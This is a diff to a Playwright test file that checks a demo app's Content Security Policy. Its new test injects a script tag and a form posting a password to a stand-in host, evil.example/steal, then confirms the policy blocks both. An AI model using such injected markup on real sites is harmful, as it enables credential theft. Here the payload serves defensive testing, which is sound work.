@@ -3,7 +3,7 @@
 // through our own policies (never one named "default"), and every declarative entry point.
 // (Every other test runs under the policy too: the shared fixture fails a test on any violation.)
 import type { Page } from '@playwright/test';
-import { CSP_POLICY } from '../demo/csp.ts';
+import { policyFor } from '../demo/csp.ts';
 import { faults } from '../demo/faults.ts';
 import { chatMemory } from '../demo/features/chat.ts';
 import { renderPage } from '../demo/layout.ts';
@@ -71,7 +71,9 @@ test.describe('the policy', () => {
     await routeChartCdn(page);
     for (const path of PAGES) {
       const res = await page.goto(`${app.url}${path}`);
-      expect(res?.headers()['content-security-policy'], path).toBe(CSP_POLICY);
+      expect(res?.headers()['content-security-policy'], path).toBe(
+        policyFor(new URL(path, app.url).pathname),
+      );
       expect(await inlineScript(page), path).toEqual([]);
     }
     // The page scripts still start: their globals are there.
@@ -113,6 +115,57 @@ test.describe('the policy', () => {
     } finally {
       await without.close();
     }
+  });
+});
+
+test.describe('what a page with injected markup cannot do', () => {
+  const INJECTED =
+    '<script src="https://cdn.jsdelivr.net/npm/some-package@1.0.0/dist/x.js"></script>' +
+    '<form id="stolen" method="post" action="https://evil.example/steal">' +
+    '<input name="password" value="hunter2"></form><h1>injected</h1>';
+
+  test('run a script of any other file of the CDN, or post a form off-site', async ({
+    page,
+    app,
+    cspViolations,
+  }) => {
+    const offSite: string[] = [];
+    // Both would answer, were they asked: the policy alone stops them.
+    await page.route('https://cdn.jsdelivr.net/**', (route) => {
+      offSite.push(route.request().url());
+      return route.fulfill({
+        contentType: 'text/javascript',
+        headers: { 'Access-Control-Allow-Origin': '*' },
+        body: 'window.__injected = 1;',
+      });
+    });
+    await page.route('https://evil.example/**', (route) => {
+      offSite.push(route.request().url());
+      return route.fulfill({ contentType: 'text/html', body: '<h1>stolen</h1>' });
+    });
+    app.override('GET /injected', (ctx) => ctx.sendHtml(renderPage(ctx, { title: 'x', body: INJECTED })));
+    await page.goto(`${app.url}/injected`);
+    await expect(page.locator('h1')).toHaveText('injected');
+    await page.evaluate(() => (document.getElementById('stolen') as HTMLFormElement).submit());
+    await expect.poll(() => cspViolations.length).toBe(2);
+    expect(cspViolations.splice(0).sort()).toEqual([
+      expect.stringMatching(/^\/injected: form-action refused https:\/\/evil\.example\/steal/),
+      expect.stringMatching(
+        /^\/injected: script-src-elem refused https:\/\/cdn\.jsdelivr\.net\/npm\/some-package/,
+      ),
+    ]);
+    expect(
+      await page.evaluate(() => (window as unknown as { __injected?: number }).__injected),
+    ).toBeUndefined();
+    expect(page.url()).toBe(`${app.url}/injected`);
+    expect(offSite).toEqual([]);
+    // And the server hears of both.
+    await expect
+      .poll(() => [...app.cspReports].sort())
+      .toEqual([
+        `${app.url}/injected: form-action refused https://evil.example/steal`,
+        `${app.url}/injected: script-src-elem refused https://cdn.jsdelivr.net/npm/some-package@1.0.0/dist/x.js`,
+      ]);
   });
 });
 
